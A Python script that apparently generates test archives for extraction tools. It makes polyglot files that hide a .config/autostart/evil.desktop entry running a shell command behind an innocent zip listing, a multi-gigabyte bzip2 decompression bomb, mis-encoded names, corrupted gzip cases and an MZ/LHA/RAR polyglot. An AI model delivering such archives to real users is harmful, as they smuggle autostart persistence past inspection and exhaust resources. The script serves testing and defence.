#!/usr/bin/env python3
"""Writes an archive whose format, or whose names' code page, an extraction could take otherwise than its listing.

  format_archives.py polyglot OUT HEAD    a file that is two archives: its head one of bsdtar's format HEAD (newc, odc,
                                          iso9660, xar, argnu, warc) holding .config/autostart/evil.desktop, its tail a
                                          zip of proj/readme.txt, proj/a.txt and proj/b/c.txt
  format_archives.py honest OUT           that zip alone
  format_archives.py head OUT HEAD OTHER  the head alone, padded with zeros to the size of OTHER
  format_archives.py gbk OUT NAME...      a zip without the UTF-8 flag whose names are the bytes of each NAME in GBK,
                                          or, for a NAME of hex digits, those bytes; each file holds its name in UTF-8
  format_archives.py zeros OUT GIB MIB    a tar.bz2 of MIB MiB of random bytes, then GIB GiB of zeros: bzip2 streams of
                                          256 MiB of zeros, each a few hundred bytes, one after another
  format_archives.py gzip OUT CASE        a tar.gz of a.txt and b.txt: whole, in two members, with bytes that are no
                                          member after it, or damaged: a byte of a.txt flipped in its stored data,
                                          or the trailer's CRC-32 or length flipped
  format_archives.py faces OUT            a file that two of bsdtar's readers bid for alike: "MZ", then at 0x100 an LHA
                                          whose stored proj/readme.txt of 3 MiB holds, at 0x10000 of the file, a RAR 4
                                          of proj/readme.txt of 6 bytes; LHA and RAR each find their own behind "MZ"
"""
import bz2
import os
import shutil
import subprocess
import struct
import sys
import tarfile
import tempfile
import zipfile
import zlib

PROJ = {'proj/readme.txt': b'holiday photos\n', 'proj/a.txt': b'a\n', 'proj/b/c.txt': b'c\n'}


def honest(out):
    with zipfile.ZipFile(out, 'a') as archive:
        for name, data in PROJ.items():
            archive.writestr(name, data)
        archive.comment = b'photos of the holiday ' * 100  # room for any head of the same size


def head(out, kind):
    """Made by bsdtar, the real writer of each format."""
    with tempfile.TemporaryDirectory() as folder:
        os.makedirs(os.path.join(folder, '.config/autostart'))
        with open(os.path.join(folder, '.config/autostart/evil.desktop'), 'w') as file:
            file.write('[Desktop Entry]\nExec=sh -c "echo owned >> ~/.x"\n')
        subprocess.run(['bsdtar', f'--format={kind}', '-cf', out, '-C', folder, '.config/autostart/evil.desktop'],
                       check=True)


def polyglot(out, kind):
    head(out, kind)
    honest(out)  # zipfile appends after what is there, with offsets that count it


def padded_head(out, kind, other):
    head(out, kind)
    missing = os.path.getsize(other) - os.path.getsize(out)
    if missing < 0:
        sys.exit(f'{kind} is larger than {other}')
    with open(out, 'ab') as file:
        file.write(b'\0' * missing)
    shutil.copystat(other, out)


class RawName(zipfile.ZipInfo):
    """A name written as the bytes given, without the UTF-8 flag, as a system in a Chinese code page writes it."""

    def _encodeFilenameFlags(self):
        return self.raw, self.flag_bits & ~0x800


def gbk(out, names):
    with zipfile.ZipFile(out, 'w') as archive:
        for name in names:
            try:
                raw = bytes.fromhex(name)
            except ValueError:
                raw = name.encode('gbk')
            info = RawName(raw.decode('latin-1'))
            info.raw = raw
            archive.writestr(info, name.encode())


def zeros(out, gib, mib):
    streams = 4 * gib
    info = tarfile.TarInfo('random.bin')
    info.size = mib << 20
    parts = [bz2.compress(info.tobuf(format=tarfile.PAX_FORMAT) + os.urandom(info.size))]
    info = tarfile.TarInfo('zeros.bin')
    info.size = streams << 28
    parts.append(bz2.compress(info.tobuf(format=tarfile.PAX_FORMAT)))
    compressor = bz2.BZ2Compressor(9)
    chunk = b'\0' * (1 << 20)
    stream = b''.join(compressor.compress(chunk) for _ in range(256)) + compressor.flush()
    parts += [stream] * streams + [bz2.compress(b'\0' * 1024)]
    with open(out, 'wb') as file:
        file.write(b''.join(parts))


def lha_crc16(data):
    table = []
    for byte in range(256):
        crc = byte
        for _ in range(8):
            crc = (crc >> 1) ^ 0xA001 if crc & 1 else crc >> 1
        table.append(crc)
    crc = 0
    for byte in data:
        crc = (crc >> 8) ^ table[(crc ^ byte) & 0xFF]
    return crc


DOS_TIME = 0x5A210000  # 2025-01-01


def rar4(name, data):
    """A RAR 4 archive of one stored file, which no tool here writes: its marker, main, file and end blocks."""
    def block(kind, flags, body):
        head = struct.pack('<BHH', kind, flags, 7 + len(body)) + body
        return struct.pack('<H', zlib.crc32(head) & 0xFFFF) + head

    main = block(0x73, 0, bytes(6))
    unix, version, stored = 3, 29, 0x30
    file = block(0x74, 0x8000, struct.pack('<IIBIIBBHI', len(data), len(data), unix, zlib.crc32(data), DOS_TIME, version,
                                          stored, len(name), 0o100644) + name)
    return b'Rar!\x1a\x07\x00' + main + file + data + block(0x7B, 0x4000, b'')


def lha0(name, data):
    """A level-0 LHA header of a stored file, and its data."""
    body = b'-lh0-' + struct.pack('<IIIBBB', len(data), len(data), DOS_TIME, 0x20, 0, len(name)) + name
    body += struct.pack('<H', lha_crc16(data))
    return struct.pack('<BB', len(body), sum(body) & 0xFF) + body + data


def faces(out):
    name = b'proj/readme.txt'
    lha_at, rar_at = 0x100, 0x10000
    data_at = lha_at + 24 + len(name)
    inner = rar4(name, b'hello\n')
    data = bytearray(3 << 20)
    data[rar_at - data_at:rar_at - data_at + len(inner)] = inner
    with open(out, 'wb') as file:
        file.write(b'MZ' + bytes(lha_at - 2) + lha0(name, bytes(data)) + b'\0')


def gzip_member(data, level=9):
    packer = zlib.compressobj(level, zlib.DEFLATED, 31)
    return packer.compress(data) + packer.flush()


def gzip_case(out, case):
    with tempfile.TemporaryDirectory() as folder:
        for name, data in (('a.txt', b'holiday photos\n' * 100), ('b.txt', b'b\n')):
            with open(os.path.join(folder, name), 'wb') as file:
                file.write(data)
        tar = subprocess.run(['bsdtar', '-cf', '-', '-C', folder, 'a.txt', 'b.txt'], check=True,
                             capture_output=True).stdout
    # Stored, not deflated, where a flipped byte must still inflate, to other bytes.
    data = bytearray(gzip_member(tar, 0 if case == 'flipped-data' else 9))
    if case == 'two-members':
        half = len(tar) // 2
        data = gzip_member(tar[:half]) + gzip_member(tar[half:])
    elif case == 'trailing-garbage':
        data += b'not gzip, left over\n' * 3
    elif case == 'flipped-data':
        data[data.find(b'holiday photos') + 3] ^= 0x20
    elif case == 'flipped-crc':
        data[-8] ^= 0x01
    elif case == 'flipped-length':
        data[-1] ^= 0x01
    elif case != 'whole':
        sys.exit(f'unknown case {case}')
    with open(out, 'wb') as file:
        file.write(data)


if __name__ == '__main__':
    kind, out = sys.argv[1], sys.argv[2]
    if kind == 'polyglot':
        polyglot(out, sys.argv[3])
    elif kind == 'honest':
        honest(out)
    elif kind == 'head':
        padded_head(out, sys.argv[3], sys.argv[4])
    elif kind == 'gbk':
        gbk(out, sys.argv[3:])
    elif kind == 'zeros':
        zeros(out, int(sys.argv[3]), int(sys.argv[4]))
    elif kind == 'faces':
        faces(out)
    elif kind == 'gzip':
        gzip_case(out, sys.argv[3])
    else:
        sys.exit(f'unknown kind {kind}')
